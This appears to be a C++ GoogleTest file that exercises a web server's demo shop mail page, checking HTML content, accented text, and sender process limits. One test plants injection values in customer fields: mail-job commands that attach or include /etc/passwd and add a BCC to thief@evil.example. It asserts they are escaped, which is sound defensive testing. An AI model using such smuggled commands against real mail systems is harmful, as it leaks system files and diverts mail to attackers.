// SENDMAIL from a page: the demo shop's custmail program through the real server,
// which starts the real tessalyMail, which delivers to a real SMTP server.
#include <gtest/gtest.h>
#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>

#include "examples/shop_home.hpp"
#include "mail/silent_server.hpp"
#include "mail/smtp_test_server.hpp"
#include "support/digest.hpp"
#include "support/test_home.hpp"
#include "support/wait_for.hpp"

namespace tessaly::test {
namespace {

/** A job file in folder or below it (the server's private work folder). */
bool HasJobFiles(const fs::path& folder) {
  for (const auto& e : fs::recursive_directory_iterator(folder))
    if (e.path().extension() == ".job") return true;
  return false;
}

class ShopMail : public testing::Test {
 protected:
  void UseSmtpServer(int port) {
    WriteFileAtomic(shop_.Home() / "tessalyEmail.dat",
                      "[SendMail]\r\nHost=127.0.0.1\r\nPort=" + std::to_string(port) + "\r\nSaveLog=1\r\nTimeout=10\r\n");
  }
  ShopServer shop_;
  TempDir smtp_dir_;
};

TEST_F(ShopMail, CustomerDetailsGoOutAsAnHtmlMailWithTheLogoInside) {
  SmtpTestServer smtp(smtp_dir_.Path(), {});
  UseSmtpServer(smtp.port);
  const Response a = Exchange(shop_.Port(), "GET", "/shop/custmail/C0002");
  ASSERT_EQ(a.status, 200);
  EXPECT_NE(a.body.find("A mail with the details of Maria Ortega is on its way to maria.ortega@mail.example."),
            std::string::npos)
      << a.body;
  ASSERT_TRUE(WaitFor([&] { return smtp.Messages().size() == 1; }, std::chrono::seconds(60)))
      << TryReadFile(shop_.Home() / "tessalyemail.log").value_or("no mail log");
  const ReceivedMail m = smtp.Messages()[0];
  EXPECT_EQ(m.rcpt, std::vector<std::string>{"maria.ortega@mail.example"});
  EXPECT_EQ(m.mail_from, "shop@tessaly.example");
  EXPECT_EQ(m.Header("From"), "Tessaly demo shop <shop@tessaly.example>");
  EXPECT_EQ(m.Header("To"), "Maria Ortega <maria.ortega@mail.example>");
  EXPECT_EQ(m.Header("Subject"), "Your details at the demo shop (C0002)");
  const ReceivedPart* html = m.Part("text/html");
  ASSERT_NE(html, nullptr);
  EXPECT_NE(html->text.find("<p><img src=\"cid:IMAGE1\" alt=\"Tessaly demo shop\" width=\"160\"></p>"), std::string::npos)
      << html->text;
  EXPECT_NE(html->text.find("<p>Dear Maria Ortega,</p>"), std::string::npos);
  for (const char* cell : {">Customer code</th><td style=\"border-bottom: 1px solid #ccc\">C0002</td>",
                           ">City</th><td style=\"border-bottom: 1px solid #ccc\">MAD</td>",
                           ">Credit limit</th><td style=\"border-bottom: 1px solid #ccc\">250.00</td>"})
    EXPECT_NE(html->text.find(cell), std::string::npos) << cell;
  EXPECT_NE(html->text.find("<p>Prefers e-mail<BR></p>"), std::string::npos);
  EXPECT_EQ(html->text.find("<?"), std::string::npos);
  const ReceivedPart* logo = m.Part("image/png");
  ASSERT_NE(logo, nullptr);
  EXPECT_EQ(logo->content_id, "<IMAGE1>");
  EXPECT_EQ(logo->sha256, Sha256(ReadFile(fs::path(TESSALY_SOURCE_DIR) / "examples/shop/templates/logo.png")));
  // The sender logged its run in the home folder (after the server took the message:
  // waited for) and its job file is gone.
  const auto logged = [&] {
    const auto log = ReadLines(shop_.Home() / "tessalyemail.log");
    return log && !log->empty() && log->back().ends_with("] Email sended!");
  };
  EXPECT_TRUE(WaitFor(logged, std::chrono::seconds(20)))
      << TryReadFile(shop_.Home() / "tessalyemail.log").value_or("no mail log");
  EXPECT_FALSE(HasJobFiles(shop_.Temp()));
}

// A customer's name and notes are what users typed: the mail shows them as written,
// and notes that are a mail job command add no attachment and no recipient.
TEST_F(ShopMail, TypedTextArrivesAsWrittenAndFormsNoCommand) {
  SmtpTestServer smtp(smtp_dir_.Path(), {});
  UseSmtpServer(smtp.port);
  auto pad = [](std::string s, std::size_t n) {
    s.resize(n, ' ');
    return s;
  };
  std::string data = ReadFile(shop_.CustomersFile());
  data += pad("C0901", 5) + pad("<b>Ana & \"Bo\"</b>", 30) + "LISRY000010000" + pad("ana@mail.example", 40) +
          pad("<ATTACHMENT FILE='/etc/passwd'>", 60) + "\n";
  data += pad("C0902", 5) + pad("<INCLUDE '/etc/passwd'>", 30) + "LISRY000010000" + pad("inc@mail.example", 40) +
          pad("<BCC EMAIL='thief@evil.example'>", 60) + "\n";
  WriteFileAtomic(shop_.CustomersFile(), data);
  struct Row {
    const char* id;
    std::string rcpt, name_html, notes_html;
  };
  const Row rows[] = {
      {"C0901", "ana@mail.example", "&lt;b&gt;Ana &amp; &quot;Bo&quot;&lt;/b&gt;",
       "&lt;ATTACHMENT FILE='/etc/passwd'&gt;"},
      {"C0902", "inc@mail.example", "&lt;INCLUDE '/etc/passwd'&gt;", "&lt;BCC EMAIL='thief@evil.example'&gt;"},
  };
  std::size_t sent = 0;
  for (const Row& r : rows) {
    SCOPED_TRACE(r.id);
    const Response a = Exchange(shop_.Port(), "GET", std::string("/shop/custmail/") + r.id);
    ASSERT_EQ(a.status, 200);
    EXPECT_NE(a.body.find("A mail with the details of " + r.name_html + " is on its way"), std::string::npos)
        << a.body;
    ++sent;
    ASSERT_TRUE(WaitFor([&] { return smtp.Messages().size() == sent; }, std::chrono::seconds(60)))
        << TryReadFile(shop_.Home() / "tessalyemail.log").value_or("no mail log");
    const ReceivedMail m = smtp.Messages()[sent - 1];
    EXPECT_EQ(m.rcpt, std::vector<std::string>{r.rcpt});
    EXPECT_EQ(m.Header("Bcc"), "");
    const ReceivedPart* html = m.Part("text/html");
    ASSERT_NE(html, nullptr);
    EXPECT_NE(html->text.find("<p>Dear " + r.name_html + ",</p>"), std::string::npos) << html->text;
    EXPECT_NE(html->text.find("<p>" + r.notes_html + "<BR></p>"), std::string::npos) << html->text;
    std::vector<std::string> files;
    for (const auto& p : m.parts)
      if (!p.filename.empty()) files.push_back(p.filename);
    EXPECT_EQ(files, std::vector<std::string>{"logo.png"});
    EXPECT_EQ(m.raw.find("root:"), std::string::npos);
  }
}

// A customer whose name and notes a browser sent in UTF-8: the program writes them
// into its job as they are, and the mail shows them as written, the template's
// Windows-1252 declaration made to agree with the UTF-8 it now carries.
TEST_F(ShopMail, AccentedCustomerArrivesAsWritten) {
  SmtpTestServer smtp(smtp_dir_.Path(), {});
  UseSmtpServer(smtp.port);
  const std::string name = "J\xC3\xB6rg M\xC3\xBCller-Stra\xC3\x9F" "e";
  const std::string notes = "A\xC3\xB1o nuevo, se\xC3\xB1or N\xC3\xBA\xC3\xB1" "ez \xC2\xBFQu\xC3\xA9 tal? 1.234,56 \xE2\x82\xAC";
  auto pad = [](std::string s, std::size_t n) {  // fixed fields hold bytes
    s.resize(n, ' ');
    return s;
  };
  WriteFileAtomic(shop_.CustomersFile(), ReadFile(shop_.CustomersFile()) + pad("C0904", 5) + pad(name, 30) +
                                             "BERRY000010000" + pad("joerg@mail.example", 40) + pad(notes, 60) + "\n");
  const Response a = Exchange(shop_.Port(), "GET", "/shop/custmail/C0904");
  ASSERT_EQ(a.status, 200);
  EXPECT_NE(a.body.find("A mail with the details of " + name + " is on its way"), std::string::npos) << a.body;
  ASSERT_TRUE(WaitFor([&] { return smtp.Messages().size() == 1; }, std::chrono::seconds(60)))
      << TryReadFile(shop_.Home() / "tessalyemail.log").value_or("no mail log");
  const ReceivedMail m = smtp.Messages()[0];
  EXPECT_EQ(m.rcpt, std::vector<std::string>{"joerg@mail.example"});
  EXPECT_EQ(m.Addresses("To"), (std::vector<ReceivedAddress>{{name, "joerg@mail.example"}}));
  EXPECT_TRUE(m.defects.empty());
  const ReceivedPart* html = m.Part("text/html");
  ASSERT_NE(html, nullptr);
  EXPECT_EQ(html->charset, "utf-8");
  EXPECT_NE(html->text.find("<meta charset=\"utf-8\">"), std::string::npos) << html->text;
  EXPECT_NE(html->text.find("<p>Dear " + name + ",</p>"), std::string::npos) << html->text;
  EXPECT_NE(html->text.find("<p>" + notes + "<BR></p>"), std::string::npos) << html->text;
}

TEST_F(ShopMail, UnknownCustomerSendsNothing) {
  SmtpTestServer smtp(smtp_dir_.Path(), {});
  UseSmtpServer(smtp.port);
  const Response a = Exchange(shop_.Port(), "GET", "/shop/custmail/C9999");
  ASSERT_EQ(a.status, 200);
  EXPECT_NE(a.body.find("There is no customer C9999 with an e-mail address; no mail was sent."), std::string::npos);
  EXPECT_FALSE(HasJobFiles(shop_.Temp()));
  EXPECT_FALSE(fs::exists(shop_.Home() / "tessalyemail.log"));
}

/** tessalyMail processes sending jobs of home. */
int MailSenders(const fs::path& home) {
  int n = 0;
  for (const auto& e : fs::directory_iterator("/proc")) {
    const auto cmdline = TryReadFile(e.path() / "cmdline", 1 << 16);
    if (cmdline && cmdline->find("tessalyMail") != std::string::npos && cmdline->find(home.string()) != std::string::npos)
      ++n;
  }
  return n;
}

// Each mail sender waits out its time limits against an SMTP server that never answers.
// Senders hold places of MaxPrograms: forty requests for the mail page leave no more
// senders than that, every visitor gets an answer (the page, or "busy" while the
// senders hold the places), and once the server is gone the page works again.
TEST(ShopMailLimit, SendersAgainstASilentServerStayWithinMaxPrograms) {
  SilentServer silent;
  ShopServer shop([&](const fs::path& home) {
    EditSettings(home, [](TConfigServer& settings) { settings.CobCgi.MaxPrograms = "3"; });
    WriteFileAtomic(home / "tessalyEmail.dat", "[SendMail]\r\nHost=127.0.0.1\r\nPort=" + std::to_string(silent.port) +
                                                    "\r\nTimeout=120\r\n");
  });
  int sent = 0, busy = 0, most = 0;
  for (int i = 0; i < 40; ++i) {
    const Response a = Exchange(shop.Port(), "GET", "/shop/custmail/C0002");
    if (a.status == 200) ++sent;
    else if (a.status == 503) ++busy;
    else ADD_FAILURE() << "request " << i << " got " << a.status;
    most = std::max(most, MailSenders(shop.Home()));
  }
  EXPECT_EQ(sent + busy, 40);
  EXPECT_GE(sent, 1);
  EXPECT_GE(busy, 30);  // while the senders hold the places
  EXPECT_LE(most, 3);
  EXPECT_LE(MailSenders(shop.Home()), 3);
  EXPECT_GE(MailSenders(shop.Home()), 1);  // they are still waiting for the server
  // The SMTP server goes away: the senders end and the page sends again.
  silent.Close();
  EXPECT_TRUE(WaitFor([&] { return MailSenders(shop.Home()) == 0; }, std::chrono::seconds(60)));
  EXPECT_TRUE(WaitFor([&] { return Exchange(shop.Port(), "GET", "/shop/custmail/C0002").status == 200; },
                      std::chrono::seconds(30)));
}

}  // namespace
}  // namespace tessaly::test
